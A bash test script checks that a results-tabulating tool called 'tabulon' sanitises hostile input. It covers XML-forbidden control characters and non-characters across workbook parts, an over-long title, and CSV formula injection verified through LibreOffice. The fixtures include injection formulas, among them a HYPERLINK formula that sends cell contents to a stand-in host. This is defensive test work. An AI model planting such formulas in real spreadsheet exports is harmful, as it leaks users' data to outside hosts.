#!/usr/bin/env bash
# Texts of the results file and the command line that would break a format:
# characters XML forbids (control characters, U+FFFE, U+FFFF) in every place a
# text reaches a workbook (cells, a class in the charts' data, a team, the
# title, a sheet's name), and formulas in a CSV opened by LibreOffice with
# formulas evaluated. Every part of the workbook must parse as XML, the page
# must hold no control character, the CSV must be valid UTF-8, and no text
# may become a live formula.
#   testi_ostili.sh TABULON
set -euo pipefail
tabulon=$(realpath "$1")
cartella=$(mktemp -d)
trap 'rm -rf "$cartella"' EXIT
cd "$cartella"
falliti=0
fallisci() { echo "FALLITO: $*" >&2; falliti=1; }

# A class with ESC (in the charts of the statistics), a name with U+FFFE, a
# team with byte 1 and one with U+FFFF, a title with byte 1, a table argument
# with byte 1 (a sheet's name).
printf '*Draghi Roma 12\nRossi Mario 15 12 4 bar\033do 7\nBianchi Luca 14 13.5 3 LADRO 10\n' > ostile.txt
printf 'Verdi \xef\xbf\xbeSara 13 11 5 Chierico 12\nNeri Paolo 10 10.25 2 guerriero 1\n' >> ostile.txt
printf '*Lupi\001 Pisa 10\nGialli Anna 12 11 3 bar\033do 5\nRosa Ada 12 11 3 MAGO 5\n' >> ostile.txt
printf 'Blu Ugo 12 11 3 MAGO 5\nTeo Ivo 12 11 3 MAGO 5\n' >> ostile.txt
printf '*Orsi\xef\xbf\xbf Pisa 10\nAlfa Bea 12 11 3 MAGO 5\nBeta Ciro 12 11 3 MAGO 5\n' >> ostile.txt
printf 'Gamma Dino 12 11 3 MAGO 5\nDelta Ezio 12 11 3 MAGO 5\n' >> ostile.txt
titolo=$(printf 'Torneo\001 di prova\xef\xbf\xbe')
tabelle=(INDIVIDUALE STATISTICHE SQUADRE CLASSI "$(printf -- '-S\001')" "$(printf 'X\001Y')")
"$tabulon" --formato=xlsx --titolo="$titolo" --uscita=ostile.xlsx ostile.txt "${tabelle[@]}" 2>/dev/null ||
  fallisci "xlsx: stato $?"
"$tabulon" --formato=html --titolo="$titolo" --uscita=ostile.html ostile.txt "${tabelle[@]}" 2>/dev/null ||
  fallisci "html: stato $?"
"$tabulon" --formato=csv --uscita=ostile.csv ostile.txt "${tabelle[@]}" 2>/dev/null ||
  fallisci "csv: stato $?"
/usr/bin/python3 - <<'FINE' || fallisci "testi proibiti: $(cat esito 2>/dev/null)"
import re, sys, zipfile, xml.dom.minidom
guasti = []
with zipfile.ZipFile("ostile.xlsx") as z:
    for nome in z.namelist():
        if nome.endswith(".xml") or nome.endswith(".rels"):
            try:
                xml.dom.minidom.parseString(z.read(nome))
            except Exception as e:
                guasti.append(f"{nome}: {e}")
    tutto = b"".join(z.read(n) for n in z.namelist())
    # the characters were there, and became U+FFFD
    if tutto.count("\ufffd".encode()) < 5:
        guasti.append("U+FFFD mancante nel foglio")
# the page has no control character; the CSV is valid UTF-8 (decode fails otherwise)
pagina = open("ostile.html", "rb").read().decode("utf-8")
if re.search("[\x00-\x08\x0b\x0c\x0e-\x1f]", pagina):
    guasti.append("ostile.html: carattere di controllo")
open("ostile.csv", "rb").read().decode("utf-8")
open("esito", "w").write("; ".join(guasti))
sys.exit(1 if guasti else 0)
FINE

# A title longer than the workbook keeps: cut where a character begins, and
# said so.
lungo=$(printf '\xc3\xa8%.0s' $(seq 3000))
printf '*Draghi Roma 12\nRossi Mario 15 12 4 MAGO 7\nBianchi Luca 14 13.5 3 LADRO 10\n' > pulito.txt
printf 'Verdi Sara 13 11 5 Chierico 12\nNeri Paolo 10 10.25 2 guerriero 1\n' >> pulito.txt
"$tabulon" --formato=xlsx --titolo="$lungo" --uscita=lungo.xlsx pulito.txt INDIVIDUALE 2> errori ||
  fallisci "titolo lungo: stato $?"
[ "$(cat errori)" = "** ATTENZIONE ** il titolo e' piu' lungo di 4096 byte: nel foglio di calcolo ne resta solo l'inizio." ] ||
  fallisci "titolo lungo: $(cat errori)"
/usr/bin/python3 -c '
import sys, zipfile, xml.dom.minidom
with zipfile.ZipFile("lungo.xlsx") as z:
    for n in z.namelist():
        if n.endswith(".xml"):
            xml.dom.minidom.parseString(z.read(n))
' || fallisci "titolo lungo: foglio guasto"

# Formulas in the CSV: LibreOffice, told to evaluate formulas, shows every
# text as typed (with its apostrophe) and computes nothing.
cat > formule.txt <<'FINE'
*=HYPERLINK("//e.x/?"&A1,"ok") Roma 12
Rossi Mario 15 12 4 =2+5 7
Bianchi Luca 14 13.5 3 @SUM(A1) 10
Verdi Sara 13 11 5 -3+4 12
Neri Paolo 10 10.25 2 +7 1
FINE
if command -v soffice >/dev/null; then
  "$tabulon" --formato=csv formule.txt INDIVIDUALE > formule.csv
  timeout 120 soffice -env:UserInstallation=file://$cartella/profilo --headless \
    --infilter="CSV:59,34,76,1,,1040,false,false,false,false,false,-1,true" \
    --convert-to 'csv:Text - txt - csv (StarCalc):59,34,76,1,,1040,false,false,true,false,false,-1' \
    --outdir letto formule.csv > /dev/null 2>&1 || fallisci "LibreOffice: stato $?"
  letto=$(cat letto/*.csv)
  for testo in "'=HYPERLINK(\"\"//e.x/?\"\"&A1,\"\"ok\"\")" "'=2+5" "'@SUM(A1)" "'-3+4"; do
    grep -qF -- "$testo" <<<"$letto" || fallisci "LibreOffice: manca $testo in $letto"
  done
  if grep -qE ';ok;|;7;32' <<<"$letto"; then fallisci "LibreOffice ha calcolato una formula: $letto"; fi
fi
exit $falliti
